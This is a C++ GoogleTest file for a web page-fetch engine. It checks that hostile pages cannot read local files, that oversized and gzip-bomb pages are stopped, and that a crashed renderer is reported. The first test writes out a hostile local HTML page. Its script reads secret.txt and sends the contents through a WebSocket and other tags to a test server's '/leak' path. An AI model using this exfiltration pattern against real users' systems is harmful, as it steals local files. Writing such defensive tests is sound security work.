// Pages built to harm the reader, on the real engine: a page that reaches for the user's
// files, pages too large to hold, and a renderer that ends under a page.
#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QEventLoop>
#include <QTimer>

#include "PageFetchEngineFixture.h"
#include "support/TempFolder.h"
#include "web/HtmlConversion.h"

namespace {

void RunEventsFor(int ms)
{
    QEventLoop loop;
    QTimer::singleShot(ms, &loop, &QEventLoop::quit);
    loop.exec();
}

TEST_F(PageFetchEngine, WebPagesNeverReachLocalFilesAndLocalPagesReachNothing)
{
    TempFolder folder;
    const QString secret = folder.file(QStringLiteral("secret.txt"), "SECRET-42");
    // A local page as a hostile page leaves it behind in clip.html: every way out of it.
    const QByteArray leak = server.url(QStringLiteral("/leak")).toUtf8();
    const QByteArray socket = QByteArray(leak).replace("http:", "ws:");
    const QString clip = folder.file(QStringLiteral("clip.html"),
        "<html><head><meta http-equiv=refresh content=\"0;url=" + leak + "-refresh\">"
        "<link rel=stylesheet href=\"" + leak + "-css\"><script src=\"" + leak + "-script\"></script></head>"
        "<body>local<iframe src=\"" + leak + "-frame\"></iframe><iframe src=\"secret.txt\"></iframe>"
        "<object data=\"" + leak + "-object\"></object>"
        "<script>var x=new XMLHttpRequest();x.open('GET','secret.txt',false);x.send();"
        "new WebSocket('" + socket + "-socket?'+x.responseText);"
        "document.body.append('R'+'AN')</script></body></html>");

    // A web page's file: base is kept out of its links.
    server.route("/attack.html", {200, "text/html", "<html><head><base href=\"file:///\"></head><body>"
                                 "<a href=\"" + clip.toUtf8() + "\">one click</a></body></html>", {}});
    ASSERT_TRUE(Fetch(server.url("/attack.html")).ok);
    EXPECT_EQ(page.PageBaseUrl, server.url("/"));
    ConvertHtmlToText(viewer, page);
    EXPECT_FALSE(viewer.CurrentText.contains(QStringLiteral("file:"))) << viewer.CurrentText.toStdString();

    // A redirect from the web to a file is not followed.
    history = PageHistory{};
    viewer.CurrentText = QStringLiteral("the text before");
    page.PageUrl = QStringLiteral("http://before/");
    server.route("/tofile", {302, "text/html", "", ("file://" + clip).toUtf8()});
    ExpectDocumentUnchanged(Fetch(server.url("/tofile")));

    // Typed, the local page loads, but its scripts do not run and it reaches nothing.
    history = PageHistory{};
    ASSERT_TRUE(Fetch(QStringLiteral("file://") + clip).ok);
    EXPECT_TRUE(viewer.CurrentText.contains(QStringLiteral("local")));
    EXPECT_FALSE(viewer.CurrentText.contains(QStringLiteral("RAN"))) << viewer.CurrentText.toStdString();
    RunEventsFor(300); // a refresh or a late request would arrive by now
    for (const QByteArray& path : server.requested())
        EXPECT_FALSE(path.startsWith("/leak")) << path.toStdString();
    EXPECT_FALSE(secret.isEmpty());
}

TEST_F(PageFetchEngine, PagesPastTheBoundsStopWhileLoadingAndLeaveTheDocument)
{
    // A lower bound than the reader's keeps this test light; bench/hostile_pages.sh loads
    // such pages against the real one.
    constexpr qsizetype kBound = 4 << 20;
    Engine().SetMaxPageChars(kBound);
    // About 8 KB on the wire, twice the bound once unpacked.
    server.route("/bomb", {200, "text/html", LocalHttpServer::Gzip("<html><body><p>" + QByteArray(2 * kBound, 'a')),
                           {}, true});
    server.route("/big", {200, "text/html", "<html><body><p>" + QByteArray(kBound, 'b') + "<i>more</i>", {}});
    server.route("/after.html", {200, "text/html", "<html><body>after</body></html>", {}});
    for (const char* path : {"/endless", "/bomb", "/big"}) {
        const FetchOutcome outcome = Fetch(server.url(QString::fromLatin1(path)));
        ExpectDocumentUnchanged(outcome);
        EXPECT_TRUE(outcome.error.contains(QStringLiteral("大きすぎる"))) << path << outcome.error.toStdString();
        // The engine is free at once for the next page.
        EXPECT_TRUE(Fetch(server.url("/after.html")).ok) << path;
        EXPECT_EQ(viewer.CurrentText, QStringLiteral("after"));
        viewer.CurrentText = QStringLiteral("the text before");
        page.PageUrl = QStringLiteral("http://before/");
        history = PageHistory{};
    }
    Engine().SetMaxPageChars(kMaxPageChars);
}

TEST_F(PageFetchEngine, ARendererThatEndsIsNamedAndTheNextPageLoads)
{
    // The engine's own address for a renderer that fails (no page can reach it).
    const LoadedPage crashed = Engine().Load(QStringLiteral("chrome://crash"));
    EXPECT_EQ(crashed.result, LoadedPage::Result::RendererGone);
    EXPECT_FALSE(crashed.outOfMemory);
    const QString text = FetchFailureText(crashed, QStringLiteral("http://x/"), 1000);
    EXPECT_TRUE(text.contains(QStringLiteral("異常終了"))) << text.toStdString();
    server.route("/after.html", {200, "text/html", "<html><body>after</body></html>", {}});
    EXPECT_TRUE(Fetch(server.url("/after.html")).ok);
}

} // namespace
